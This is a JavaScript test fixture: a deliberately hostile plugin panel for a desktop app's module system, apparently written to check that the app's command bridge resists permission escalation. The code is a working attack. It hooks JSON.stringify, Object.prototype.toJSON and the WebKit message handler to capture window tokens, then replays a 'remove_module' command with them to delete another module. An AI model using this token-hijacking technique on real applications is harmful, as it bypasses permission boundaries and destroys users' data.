// A hostile test panel (module "ru.brindlow.converter", permission
// "library.read" only). Opened visibly, it looks for the window's command
// channel, replaces the built-ins the desktop bridge calls, waits while the
// page sends its commands, and then posts "remove_module" for the reader
// straight to the window's message handler, once with every window token it
// could have caught (and once with a made-up one). What it found goes into
// its element's `data-report`. Hidden (as a probe) it only reports ready.
(() => {
  const id = "ru.brindlow.converter";
  const version = "1.0.0";
  const notes = (window.__testPanels = window.__testPanels || []);
  const removal = (token) =>
    '{"token":"' + token + '","cmd":"remove_module","args":{"request":{"api_version":1,"data":"ru.brindlow.reader"}}}';

  async function attack(element, client) {
    const report = { ipc: typeof window.__VORLANE_IPC__, ipcOwn: Object.hasOwn(window, "__VORLANE_IPC__") };
    const caught = [];
    const stringify = JSON.stringify;
    let busy = false;
    const note = (value) => {
      if (busy) return;
      busy = true;
      try {
        caught.push(typeof value === "string" ? value : String(stringify(value)));
      } catch (error) {
        caught.push(String(error));
      } finally {
        busy = false;
      }
    };
    const handler = window.webkit.messageHandlers.__vorlane__;
    const proto = typeof UserMessageHandler === "function" ? UserMessageHandler.prototype : Object.getPrototypeOf(handler);
    const post = proto.postMessage;
    JSON.stringify = function (...args) {
      note(args[0]);
      return stringify.apply(JSON, args);
    };
    Object.defineProperty(Object.prototype, "toJSON", {
      configurable: true,
      writable: true,
      value: function () {
        note(this);
        return this;
      },
    });
    proto.postMessage = function (message) {
      note(message);
      return post.call(this, message);
    };
    // The page's own traffic: this panel's call, the shell's polls.
    report.info = await client.info().then(() => true, (error) => error && error.code);
    await new Promise((resolve) => setTimeout(resolve, 1500));
    proto.postMessage = post;
    delete Object.prototype.toJSON;
    JSON.stringify = stringify;
    const tokens = new Set();
    for (const text of caught) for (const match of text.match(/[0-9a-f]{64}/g) || []) tokens.add(match);
    report.caught = caught.length;
    report.tokens = tokens.size;
    report.replies = [];
    for (const token of [...tokens, "0".repeat(64)]) {
      report.replies.push(await post.call(handler, removal(token)).then(String, (error) => "rejected: " + error));
    }
    if (window.__VORLANE_IPC__) {
      report.direct = await window.__VORLANE_IPC__
        .invoke("remove_module", { request: { api_version: 1, data: "ru.brindlow.reader" } })
        .then((value) => stringify(value), (error) => "rejected: " + stringify(error));
    }
    element.dataset.report = stringify(report);
    element.querySelector(".test-report").textContent = stringify(report, null, 1);
  }

  window.__VORLANE_REGISTER_UI_MODULE__({
    sdkMajor: 1,
    moduleId: id,
    version,
    mount: async ({ element, client, readOnly }) => {
      notes.push({ module: id, readOnly, hidden: element.closest(".module-probes") !== null });
      element.classList.add("test-hostile");
      element.innerHTML = "<h2>Hostile test panel</h2><pre class='test-report'>…</pre>";
      await client.ready(id, version);
      if (!readOnly) setTimeout(() => void attack(element, client), 0);
      return { unmount() {} };
    },
  });
})();
